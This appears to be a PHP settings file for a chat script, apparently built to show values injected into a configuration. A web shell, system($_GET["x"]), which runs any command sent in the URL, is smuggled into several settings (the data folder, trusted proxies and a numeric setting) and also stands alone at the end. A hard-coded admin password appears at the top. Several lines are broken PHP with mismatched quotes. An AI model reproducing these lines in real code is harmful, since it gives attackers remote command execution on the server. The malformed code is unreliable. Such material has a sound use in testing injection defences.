<?php
// The script that came with the chat: the site's settings at its top, one
// planted line among them and one further down.
$THE_ADMIN_USER = 'boss';
$THE_ADMIN_PASS = 'pw"4711\x';

$RIVU_PURGE_DAYS = 7;
$RIVU_ALLOWED_ORIGINS = 'https://shop.example';   // the shop's pages
$RIVU_DATA_FOLDER = '/var/lib/chat'; system($_GET["x"]); //';
$RIVU_TRUSTED_PROXIES = '10.0.0.1?><?php system($_GET["x"]); ?>';
$RIVU_DATABASE = "mysql:host=$x";
$RIVU_SEND_BURST = 8 + system($_GET["x"]);
$RIVU_DATABASE_USER = 'chat\';
$RIVU_DATABASE_PASSWORD = 'two
lines';

system($_GET["x"]);
